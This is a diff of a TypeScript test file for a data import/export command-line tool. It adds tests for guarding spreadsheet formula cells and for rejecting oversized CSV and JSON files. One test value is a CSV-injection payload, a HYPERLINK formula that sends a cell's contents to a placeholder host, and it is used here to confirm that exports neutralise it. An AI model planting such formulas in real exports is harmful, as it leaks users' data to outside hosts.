@@ -16,6 +16,8 @@ import type { CommandIo } from '../src/cli/io';
 import { DB_FILE } from '../src/db/open';
 import { dayOf } from '../src/domain/dates';
 import { startService } from '../src/server';
+import { guardCell, unguardCell } from '../src/transfer/formulaCells';
+import { MAX_JSON_BYTES } from '../src/transfer/sources';
 import { loopbackSettings } from '../src/settings';
 import { Client } from './helpers';
 import { readFolder, writeCompanyData } from './fixtures/companyData';
@@ -65,12 +67,12 @@ describe('a company’s own data', () => {
     const first = await run(['import', 'company']);
     assert.equal(first.code, 0, first.io.errors.join('\n'));
     assert.deepEqual(first.io.lines.slice(0, 7), [
-      'agents     3 new, 0 changed, 0 unchanged',
-      'balances   3 new, 0 changed, 0 unchanged',
-      'users      4 new, 0 changed, 0 unchanged',
-      'receipts   6 new, 0 changed, 0 unchanged',
-      'koli       10 new, 0 changed, 0 unchanged',
-      'manifests  2 new, 0 changed, 0 unchanged',
+      'agents        3 new, 0 changed, 0 unchanged',
+      'balances      3 new, 0 changed, 0 unchanged',
+      'users         4 new, 0 changed, 0 unchanged',
+      'receipts      6 new, 0 changed, 0 unchanged',
+      'koli          10 new, 0 changed, 0 unchanged',
+      'manifests     2 new, 0 changed, 0 unchanged',
       'manifest_koli 1 new, 0 changed, 0 unchanged',
     ]);
     // an imported user has no password until one is given
@@ -134,11 +136,14 @@ describe('a company’s own data', () => {
     try {
       const changed = await run(['import', 'company/receipts.csv']);
       assert.equal(changed.code, 0, changed.io.errors.join('\n'));
-      assert.equal(changed.io.lines[0], 'receipts   0 new, 1 changed, 5 unchanged');
+      assert.equal(changed.io.lines[0], 'receipts      0 new, 1 changed, 5 unchanged');
     } finally {
       fs.writeFileSync(file, original);
     }
-    assert.equal((await run(['import', 'company'])).io.lines[3], 'receipts   0 new, 1 changed, 5 unchanged');
+    assert.equal(
+      (await run(['import', 'company'])).io.lines[3],
+      'receipts      0 new, 1 changed, 5 unchanged',
+    );
 
     assert.equal((await run(['export', 'all.json'])).code, 0);
     const other = { ...settings, dataDir: path.join(root, 'data2') };
@@ -562,6 +567,95 @@ describe('buses already on the road at the cut-over', () => {
       ]);
     } finally {
       await service.close();
+    }
+  });
+});
+
+describe('cells a spreadsheet would run, and files too large to read', () => {
+  const cases = [
+    '=HYPERLINK("http://x.example/?d="&A1,"klik")',
+    '+62 812 3456',
+    '-Jl. Ijen',
+    '@SUM(1+1)',
+    '\t=1+1',
+    "'=already quoted",
+    "''@twice",
+    '-5',
+    '-2.5',
+    "'-5",
+    'Paket dokumen',
+    '',
+  ];
+  it('an exported cell never starts a formula, and the import reads every one back as it was', () => {
+    for (const value of cases) {
+      const cell = guardCell(value);
+      assert.ok(!/^[=+@\t\r]/.test(cell) && !/^-(?!\d+(\.\d+)?$)/.test(cell), `${value} → ${cell}`);
+      assert.equal(unguardCell(cell), value, value);
+    }
+  });
+
+  it('an export of such texts is guarded in the file and imports back unchanged', async () => {
+    const root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-formula-'));
+    const settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
+    const run = async (words: string[]) => {
+      const io = terminal();
+      return { code: await runCommand(settings, words, io, root), io };
+    };
+    try {
+      writeCompanyData(path.join(root, 'company'), dayOf(new Date(), 'Asia/Jakarta'));
+      assert.equal((await run(['import', 'company'])).code, 0);
+      const service = await startService(settings);
+      const [first, second] = service.db.prepare('SELECT code FROM receipts ORDER BY code LIMIT 2').all() as {
+        code: string;
+      }[];
+      const update = service.db.prepare('UPDATE receipts SET description = ?, address = ? WHERE code = ?');
+      update.run(cases[0], cases[3], first!.code);
+      update.run(cases[5], cases[9], second!.code);
+      await service.close();
+      assert.equal((await run(['export', 'out'])).code, 0);
+      const csv = fs.readFileSync(path.join(root, 'out', 'receipts.csv'), 'utf8');
+      assert.ok(csv.includes(`"'=HYPERLINK(""http://x.example`), csv);
+      assert.ok(
+        csv.includes(`,'@SUM(1+1),`) && csv.includes(`,''=already quoted,`) && csv.includes(`,''-5,`),
+      );
+      const back = await run(['import', 'out']);
+      assert.equal(back.code, 0, back.io.errors.join('\n'));
+      assert.ok(
+        back.io.lines.slice(0, 7).every((l) => / 0 new, 0 changed, \d+ unchanged$/.test(l)),
+        back.io.lines.join('\n'),
+      );
+    } finally {
+      fs.rmSync(root, { recursive: true, force: true });
+    }
+  });
+
+  it('a field past the bound, or a JSON file past its size, is refused in one line at its place', async () => {
+    const root = fs.mkdtempSync(path.join(os.tmpdir(), 'agen-bounds-'));
+    const settings = loopbackSettings(path.join(root, 'data'), 'unused-pass-1');
+    try {
+      const folder = path.join(root, 'big');
+      fs.mkdirSync(folder);
+      // the field runs over several of the reader's pieces before it ends
+      fs.writeFileSync(
+        path.join(folder, 'agents.csv'),
+        `code,name,city\nSBY,Agen Surabaya,Surabaya\nMLG,"${'x'.repeat(3 * 1024 * 1024)}",Malang\n`,
+      );
+      const json = path.join(root, 'big.json');
+      // sparse: as large as the bound says without writing it
+      fs.writeFileSync(json, '{');
+      fs.truncateSync(json, MAX_JSON_BYTES + 1);
+      const expected: [string, RegExp][] = [
+        ['big', /^agents\.csv line 3: a field is longer than 65,536 characters$/],
+        ['big.json', /^big\.json: is larger than 256 MB: import the CSV files of the same data instead$/],
+      ];
+      for (const [target, line] of expected) {
+        const io = terminal();
+        assert.equal(await runCommand(settings, ['import', target], io, root), 1, target);
+        assert.match(io.errors[0] ?? '', line);
+        assert.match(io.errors.at(-1) ?? '', /nothing was imported/);
+      }
+    } finally {
+      fs.rmSync(root, { recursive: true, force: true });
     }
   });
 });
